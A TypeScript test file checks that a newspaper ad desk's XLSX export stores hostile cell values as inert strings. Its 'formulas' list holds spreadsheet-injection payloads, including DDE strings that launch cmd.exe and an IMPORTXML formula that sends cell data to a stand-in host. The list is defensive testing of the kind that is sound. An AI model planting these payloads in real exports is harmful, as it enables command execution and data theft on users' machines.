// The .xlsx read back by a real reader (ExcelJS, a separate implementation from the writer):
// every text exactly as given, in string cells, and not one formula.
import ExcelJS from 'exceljs';
import { describe, expect, it } from 'vitest';
import type { DeskRecord } from './deskFiles.ts';
import { deskXlsx, xlsxText } from './deskSheet.ts';
import { zipEntries } from './zipEntries.ts';

/** The 36 formula values of the CSV's tests, and texts an XLSX cannot hold as they are. */
const formulas = [
  '=1+1', '+1', '-1', '@SUM(A1)', '=HYPERLINK("http://x","y")', 'a\n=1+1', 'a;=1+1', 'a\t=1',
  "=cmd|' /C calc'!A0", "+cmd|' /C calc'!A0", "-cmd|' /C calc'!A0", "@cmd|' /C calc'!A0", '=DDE("cmd";"/C calc";"!A0")',
  "=MSEXCEL|'\\..\\..\\Windows\\System32\\cmd.exe /c calc'!''", '\uFF1D1+1', '\uFF0B1', '\uFF0D1', '\uFF20SUM(A1)',
  '   =1+1', '\u00A0=1+1', '\u3000=1', '\t=1', '\r=1', 'a\r\n=1+1', 'a,=1+1', 'a|=1', 'a; +1', 'x, -2+3',
  'a"=1', '=1+1;=2+2', '-2+3', '+-1', '- HYPERLINK("http://x")', '=IMPORTXML(CONCAT("http://x/?", A1), "//a")',
  '=WEBSERVICE("http://x")', 'ok\n\n  @x',
];
const awkward = [
  '+65 9825 1386', "'quoted", ' padded ', 'bell\u0007 and nul\u0000', 'bidi \u202Eabc', 'typed _x0041_ and _X000d_', 'replacement \uFFFD',
  'c1 \u0085\u009F', 'emoji 🏠', 'lone \uD800 surrogate', '1/2', '2027-03-05', '0012', '1e5', 'TRUE', '', '<b>&amp;</b>',
];

function record(booking: number, adText: string): DeskRecord {
  return {
    booking, reference: `Q-${String(booking).padStart(6, '0')}`, receivedAt: '2027-03-01T01:30:00.000Z', publication: 'GA', publicationName: 'Garrowe',
    day: '2027-03-05', name: adText, phone: '+65 9825 1386', email: 'mei@example.com', propertyType: 'HDB Apts', salesMode: 'Sale',
    classification: 'Bedok', adText, lines: 3, estimateCents: 1550, instructions: '- Corner unit', salesRep: '', photo: booking % 2 ? `${booking}.jpg` : '',
  };
}

describe('the desk\'s spreadsheet', () => {
  const values = [...formulas, ...awkward];
  const file = deskXlsx(values.map((value, i) => record(i + 1, value)), 'Garrowe 2027-03-05', 'Asia/Singapore');

  it('reads back with every text exactly as given, in string cells, numbers and dates as such', async () => {
    expect(formulas).toHaveLength(36);
    const book = new ExcelJS.Workbook();
    // ExcelJS's types name an older Buffer; the bytes are the same.
    await book.xlsx.load((await file) as unknown as ArrayBuffer);
    const sheet = book.worksheets[0]!;
    expect(sheet.name).toBe('Garrowe 2027-03-05');
    expect(sheet.getRow(1).values).toEqual([undefined, 'Booking', 'Received', 'Publication', 'Publication date', 'Name', 'Phone', 'E-mail', 'Property type',
      'Sales mode', 'Classification', 'Ad text', 'Lines', 'Estimate', 'Instructions', 'Sales rep', 'Photo']);
    for (const [i, value] of values.entries()) {
      const row = sheet.getRow(i + 2);
      for (const column of [5, 11]) {
        const cell = row.getCell(column);
        if (value === '') expect(cell.type, `row ${i + 2}`).toBe(ExcelJS.ValueType.Null);
        else expect([cell.type, cell.value], `row ${i + 2}`).toEqual([ExcelJS.ValueType.String, value]);
      }
      expect(row.getCell(6).value).toBe('+65 9825 1386');
      expect(row.getCell(14).value).toBe('- Corner unit');
      expect(row.getCell(1).value).toBe(i + 1);
      expect(row.getCell(12).value).toBe(3);
      expect([row.getCell(13).value, row.getCell(13).numFmt]).toEqual([15.5, '"$"#,##0.00']);
      // The received time as the publisher's wall clock (Singapore, UTC+8), the publication date as a day.
      expect(row.getCell(2).value).toEqual(new Date('2027-03-01T09:30:00.000Z'));
      expect(row.getCell(4).value).toEqual(new Date('2027-03-05T00:00:00.000Z'));
    }
    let formulaCells = 0;
    sheet.eachRow((row) => row.eachCell((cell) => void (formulaCells += cell.type === ExcelJS.ValueType.Formula ? 1 : 0)));
    expect(formulaCells).toBe(0);
  });

  it('holds no formula element and no inline text in the sheet itself', async () => {
    const entries = await zipEntries(await file);
    const sheet = entries.get('xl/worksheets/sheet1.xml')!.toString('utf8');
    expect(sheet).not.toMatch(/<f[\s>]/);
    expect(sheet).not.toContain('inlineStr');
    const strings = entries.get('xl/sharedStrings.xml')!.toString('utf8');
    expect(strings).toContain('=HYPERLINK(&quot;http://x&quot;,&quot;y&quot;)'.replaceAll('&quot;', '"'));
  });

  it.each([
    ['plain', 'plain'],
    ['a\r\nb', 'a_x000D_\nb'],
    ['nul\u0000', 'nul_x0000_'],
    ['_x0041_', '_x005F_x0041_'],
    ['__x0041_x', '__x005F_x0041_x'],
    ['\uFFFD', '_xFFFD_'],
    ['\uD800', '_xD800_'],
    ['🏠', '🏠'],
    ['\uD83F\uDFFE', '_xD83F__xDFFE_'],
  ])('writes %j as %j', (value, written) => {
    expect(xlsxText(value)).toBe(written);
  });
});
